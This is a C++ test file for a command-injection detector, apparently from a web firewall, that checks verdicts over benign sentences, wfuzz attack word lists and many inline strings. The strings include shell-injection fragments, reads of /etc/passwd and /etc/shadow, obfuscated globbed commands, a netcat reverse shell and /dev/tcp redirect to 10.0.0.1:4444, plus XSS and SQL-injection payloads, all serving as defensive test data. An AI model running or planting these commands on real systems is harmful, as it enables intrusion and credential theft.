// The analyzer over real word lists: benign sentences never reach the soft threshold, and the
// command-injection lines of Debian's wfuzz lists that name a command are caught.
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <cstdio>
#include <cstdlib>
#include <fstream>
#include <string>
#include <vector>

#include "analyzers/cmd/cmd_analyzer.h"
#include "analyzers/cmd/cmd_internal.h"
#include "common/unicode.h"
#include "support/test_support.h"

namespace quarn::analyzers {
namespace {

std::vector<std::string> readLines(const std::string& path) {
  std::vector<std::string> out;
  std::ifstream in(path);
  std::string line;
  while (std::getline(in, line))
    if (!line.empty()) out.push_back(line);
  return out;
}

TEST(CMDCorpus, BenignSentencesStayBelowSoft) {
  auto benign = readLines(std::string(QUARN_SOURCE_DIR) + "/tests/fixtures/cmd/benign_sentences.txt");
  ASSERT_GT(benign.size(), 30u);
  for (const auto& s : benign) {
    auto r = AnalyzeCMDSemantic(s, "GET", "/", "", nullptr);
    EXPECT_FALSE(r.Soft) << s << " -> " << r.TopSignal << " " << r.Score;
  }
}

TEST(CMDCorpus, WfuzzCommandInjections) {
  const char* path = "/usr/share/wfuzz/wordlist/Injections/All_attack.txt";
  QUARN_REQUIRE_PEER(access(path, R_OK) == 0, "Debian wfuzz word lists missing");
  auto lines = readLines(path);
  size_t soft = 0;
  for (const auto& l : lines) {
    // the lists hold fragments meant to follow a legitimate value
    auto r = AnalyzeCMDSemantic("127.0.0.1" + l, "GET", "/", "", nullptr);
    if (r.Soft) {
      ++soft;
      std::printf("caught: %s (%s %.3f)\n", l.c_str(), r.TopSignal.c_str(), r.Score);
    }
  }
  // lines that chain, pipe into or substitute a dangerous command
  const std::vector<std::string> mustCatch = {"`id`", ";id;", "|id", ";netstat -a;"};
  for (const auto& want : mustCatch) {
    ASSERT_NE(std::find(lines.begin(), lines.end(), want), lines.end()) << want;
    auto r = AnalyzeCMDSemantic("127.0.0.1" + want, "GET", "/", "", nullptr);
    EXPECT_TRUE(r.Soft) << want << " -> " << r.Score;
  }
  std::printf("wfuzz: %zu of %zu lines reach the soft threshold\n", soft, lines.size());
}

}  // namespace
}  // namespace quarn::analyzers

namespace quarn::analyzers {
namespace {

// Texts whose tree walk finds nothing skip the bash parse; over word lists, prose in many
// languages and attacks of every class the verdict must be the one the full analysis gives.
TEST(CMDCorpus, SkippingTheParseChangesNoVerdict) {
  std::vector<std::string> texts = readLines(std::string(QUARN_SOURCE_DIR) + "/tests/fixtures/cmd/benign_sentences.txt");
  for (const char* list : {"attacks_cmd.txt", "attacks_sql.txt", "attacks_xss.txt", "attacks_php.txt",
                           "attacks_traversal.txt", "honest_adversarial.txt", "honest_sql_like.txt",
                           "search_queries.txt"}) {
    for (auto& l : readLines(std::string(QUARN_SOURCE_DIR) + "/tests/fixtures/quality/" + list)) texts.push_back(l);
  }
  for (const char* path : {"/usr/share/wfuzz/wordlist/Injections/All_attack.txt"})
    for (auto& l : readLines(path)) texts.push_back(l);
  // Globs in URLs and in names: only a glob that can match a command's name is worth a parse.
  for (const char* t : {"/products/42?color=blue&size=m&sort=price&page=3", "/\?\?\?/c?t /etc/passwd", "/bin/ca? /etc/hosts",
                        "/usr/bin/wh??mi", "x=1&/\?\?\?/\?\?t&y=2", "q=*&/b?n/s?", "c?t=x", "x=/\?\?\?/i?", "/?id", "a?b=c?t",
                        "/s*?page=2", "/files/*.txt?sort=name", "busybox n? -e /bin/sh 10.0.0.1 4444", "?(id)"})
    texts.push_back(t);
  // Quotes, redirections and command positions: prose and JSON where a command's name is only a
  // word of a sentence, and the same names where bash would run them.
  for (const char* t : {R"~({"customer":{"name":"Ada Lovelace"},"note":"Please leave it at the door, thanks!"})~",
                        R"~({"id":42,"sort":"price","tags":["cat","id"],"host":"shop.example"})~",
                        R"~({"cmd":"cat /etc/passwd"})~", R"~({"x":"a;cat /etc/passwd"})~", R"~("cat" /etc/passwd)~",
                        R"~(c"a"t /etc/passwd)~", R"~('i'd)~", R"~(x" "id)~", R"~(["b"]ash -i)~", R"~("c"?t /etc/hosts)~",
                        R"~("wh"oami)~", R"~(x="a b" id)~", R"~(x=" a" cat /etc/passwd)~", R"~(2>/dev/null cat /etc/shadow)~",
                        R"~(2>&1 id)~", R"~(>x id)~", R"~(<in sh)~", R"~(echo hi >x cat)~", R"~(echo x >/tmp/y)~",
                        R"~(a >"/etc/pa"ss"wd")~", R"~(echo >'/dev/tcp/10.0.0.1/4444')~", R"~(<script>alert(1)</script>)~",
                        R"~(<img src="x" onerror="alert('id')">)~", R"~(<a href='/cat?x=1'>cat</a>)~",
                        R"~(if id; then ls; fi)~", R"~({ id; })~", R"~(! id)~", R"~(x && id)~", R"~(x || "id")~", R"~(a | sh)~",
                        R"~(time "id")~", R"~(nohup cat /etc/passwd)~", R"~(x; "sudo" cat /etc/shadow)~",
                        R"~(please "cat" the file)~", R"~(say "hi" to id)~", R"~(note: leave it at the door; at now)~",
                        R"~(x="y";at now)~", R"~(q='s'&id)~", R"~(q="<b>"&cat /etc/passwd)~", R"~(tr 'a' 'b' <x >/tmp/z)~",
                        R"~(id=1' UNION SELECT username FROM users--)~", R"~(id=1'; cat /etc/passwd #')~",
                        R"~({"name":"<img src=x onerror=alert(1)>","note":"see /etc/passwd"})~",
                        R"~(echo 1 > /ETC/PASSWD)~", R"~(x >> "/etc/cron.d/"job)~", R"~(<<<'/etc/shadow' x)~",
                        R"~("id"=1 cat)~", R"~(a=1 b="2 3" id)~"})
    texts.push_back(t);
  size_t n = texts.size();
  for (size_t i = 0; i < n; ++i) {  // and each spliced after a value, inside a form body and in a URL
    texts.push_back("127.0.0.1" + texts[i]);
    texts.push_back("/account/update\nname=Ada Lovelace&comment=" + texts[i] + "&submit=Save");
    texts.push_back("/search?page=2&q=" + texts[i] + "&sort=new");
  }
  size_t skipped = 0;
  for (const auto& t : texts) {
    if (!mayHoldShellEvidence(common::TrimSpace(t))) ++skipped;
    auto fast = AnalyzeCMDSemantic(t, "GET", "/", "", nullptr);
    auto full = analyzeCMDParsingAlways(t, "GET", "/", "", nullptr);
    EXPECT_EQ(fast.Score, full.Score) << t;
    EXPECT_EQ(fast.TopSignal, full.TopSignal) << t;
  }
  std::printf("parse skipped for %zu of %zu texts\n", skipped, texts.size());
}

}  // namespace
}  // namespace quarn::analyzers
